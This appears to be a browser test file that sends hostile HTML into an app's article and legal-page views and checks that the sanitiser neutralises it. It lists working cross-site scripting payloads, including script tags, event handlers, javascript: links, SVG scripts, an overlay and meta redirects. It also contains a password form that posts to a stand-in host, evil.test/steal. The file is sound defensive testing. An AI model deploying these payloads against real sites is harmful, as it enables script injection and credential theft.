import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { page } from "vitest/browser";
import { appNavigator, startAppAt } from "../test-support/app-at";
import { appPerTest } from "../test-support/app-per-test";
import { devBackendUrl, devControl } from "../test-support/dev-control";

/**
 * Hostile HTML through every place that shows HTML from outside. Whatever arrives, nothing of it
 * runs, nothing of it paints over the app, and nothing of it moves the app anywhere.
 */

const apps = appPerTest();
afterEach(() => history.replaceState(null, "", "/"));

interface Sink {
  name: string;
  location: string;
  /** Where the sanitised HTML lands. */
  selector: string;
  answer(html: string): Promise<unknown>;
}

async function seededArticle(id: number): Promise<Record<string, unknown>> {
  const answer = await (await fetch(`${devBackendUrl}/api/v1/articles/${id}`)).json();
  return answer.data.article;
}

const SINKS: Sink[] = [
  {
    name: "the article body",
    location: "/article/5",
    selector: "[data-testid=article-html]",
    answer: async (html) => {
      const article = await seededArticle(5);
      return devControl("respond", {
        path: "articles/5",
        status: 200,
        body: { data: { article: { ...article, body_html: html }, related: [] } },
      });
    },
  },
  {
    name: "a legal page",
    location: "/legal/imprint",
    selector: "[data-testid=legal-html]",
    answer: (html) =>
      devControl("respond", {
        path: "legal/imprint",
        status: 200,
        body: { data: { key: "imprint", title: "Imprint", html } },
      }),
  },
];

const EVIL = "https://evil.test";
const RUN = "window.__xssRan.push";

/** Each payload carries "tap me" wherever a tap could do harm; `opens` is what may reach the phone's browser. */
const PAYLOADS: [name: string, html: string, opens: string[]][] = [
  ["a script", `<script>${RUN}("script")</script>`, []],
  [
    "event attributes",
    `<img src="nowhere.png" onerror='${RUN}("onerror")'><p onclick='${RUN}("onclick")'>tap me</p>` +
      `<details open ontoggle='${RUN}("ontoggle")'><summary>tap me</summary></details>`,
    [],
  ],
  ["a javascript: link", `<a href="javascript:${RUN}('javascript')">tap me</a>`, []],
  ["a data: link", `<a href="data:text/html,<script>${RUN}('data')</script>">tap me</a>`, []],
  [
    "an SVG with a script",
    `<svg onload='${RUN}("svg-onload")'><script>${RUN}("svg")</script><a href="javascript:${RUN}('svg-a')"><text>tap me</text></a></svg>`,
    [],
  ],
  [
    "a style overlay",
    `<style>body { visibility: hidden }</style><div style="position: fixed; inset: 0; z-index: 2147483647; background: red">tap me</div>`,
    [],
  ],
  [
    "a form posting elsewhere",
    `<form action="${EVIL}/steal" method="post"><input type="password" name="pw"><button type="submit">tap me</button><input type="submit" value="tap me"></form>`,
    [],
  ],
  [
    "an image map",
    `<map name="m"><area shape="default" href="javascript:${RUN}('area')"></map><img usemap="#m" alt="tap me">`,
    [],
  ],
  ["a meta refresh", `<meta http-equiv="refresh" content="0; url=${EVIL}/">`, []],
  ["a base address", `<base href="${EVIL}/"><a href="/login">tap me</a>`, []],
  ["a frame", `<iframe srcdoc="<script>parent.__xssRan.push('frame')</script>"></iframe>`, []],
  [
    "a web link",
    `<a href="https://quillora.test/more" target="_top">tap me</a>`,
    ["https://quillora.test/more"],
  ],
];

/** What may never survive the sanitiser inside a sink. */
const FORBIDDEN =
  "script, style, link, meta, base, form, input, button, textarea, select, iframe, frame, object, embed, svg, math, map, area, [style], [target], [srcdoc]";

/** What the payloads' code reports when it runs. */
const ran = (): string[] => (window as unknown as { __xssRan: string[] }).__xssRan;

beforeEach(() => {
  (window as unknown as { __xssRan: string[] }).__xssRan = [];
});

function nodesOf(selector: string): HTMLElement[] {
  return [...document.querySelectorAll<HTMLElement>(selector)];
}

function hasEventAttribute(element: Element): boolean {
  return [...element.attributes].some((a) => a.name.toLowerCase().startsWith("on"));
}

describe.each(SINKS)("$name", (sink) => {
  it.each(PAYLOADS)("shows %s harmlessly", async (_, payload, opens) => {
    await sink.answer(`<p>Before the payload.</p>${payload}<p>After the payload.</p>`);
    await page.viewport(390, 844);
    const { container, platform } = apps.keep(await startAppAt(sink.location));
    await expect
      .poll(() =>
        nodesOf(sink.selector)
          .map((n) => n.textContent)
          .join(" "),
      )
      .toContain("After the payload.");
    const href = location.href;
    const baseUri = document.baseURI;
    const roots = nodesOf(sink.selector);
    const inside = roots.flatMap((root) => [...root.querySelectorAll<HTMLElement>("*")]);

    expect(roots.flatMap((root) => [...root.querySelectorAll(FORBIDDEN)].map((n) => n.outerHTML))).toEqual(
      [],
    );
    expect(inside.filter(hasEventAttribute).map((n) => n.outerHTML)).toEqual([]);
    expect(inside.filter((n) => getComputedStyle(n).position !== "static").map((n) => n.outerHTML)).toEqual(
      [],
    );
    expect(getComputedStyle(document.body).visibility).toBe("visible");

    for (const target of inside.filter(
      (n) => n.textContent === "tap me" || n.getAttribute("alt") === "tap me",
    )) {
      target.click();
    }
    // an image that failed or a frame that loaded would have reported by the next frames
    await new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r)));

    expect(ran()).toEqual([]);
    expect(platform.urlLauncher.opened).toEqual(opens);
    expect([location.href, document.baseURI]).toEqual([href, baseUri]);
    expect(appNavigator(container).top()?.location).toBe(sink.location);
  });

  it("loads pictures without telling their host what the reader reads", async () => {
    await sink.answer('<p>Picture:</p><img src="https://pictures.quillora.test/a.jpg" alt="a">');
    apps.keep(await startAppAt(sink.location));
    await expect.poll(() => nodesOf(`${sink.selector} img`).length).toBe(1);
    const picture = nodesOf(`${sink.selector} img`)[0];
    expect([picture?.getAttribute("src"), picture?.getAttribute("referrerpolicy")]).toEqual([
      "https://pictures.quillora.test/a.jpg",
      "no-referrer",
    ]);
  });
});
